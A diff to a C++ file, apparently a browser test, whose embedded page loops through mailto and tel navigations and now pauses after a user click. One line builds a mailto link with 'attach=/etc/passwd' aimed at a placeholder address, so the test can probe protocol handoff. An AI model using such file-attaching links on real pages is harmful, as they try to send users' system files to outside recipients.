@@ -607,8 +607,14 @@ const char* kHandOverLoop = R"HTML(<!doctype html><meta charset="utf-8"><title>l
   mail.href = 'mailto:clicked@team.example?from=' + (location.search.slice(1) || 'page');
   mail.addEventListener('mouseover', () => { window.hovered = true; });
   window.tries = 0;
+  let clicked = -Infinity;
+  mail.addEventListener('click', () => { clicked = performance.now(); });
   setInterval(() => {
     tries++;
+    // The click's own navigation is cancelled by the next one that starts before the engine
+    // has found that it cannot show the address, as any page can spoil its own links: on a
+    // busy machine that takes longer than a turn of this loop, so the loop leaves it time.
+    if (performance.now() - clicked < 10000) return;
     location.href = tries % 2 ? 'mailto:loop@team.example?attach=/etc/passwd' : 'tel:+4930' + tries;
   }, 50);
 </script>)HTML";
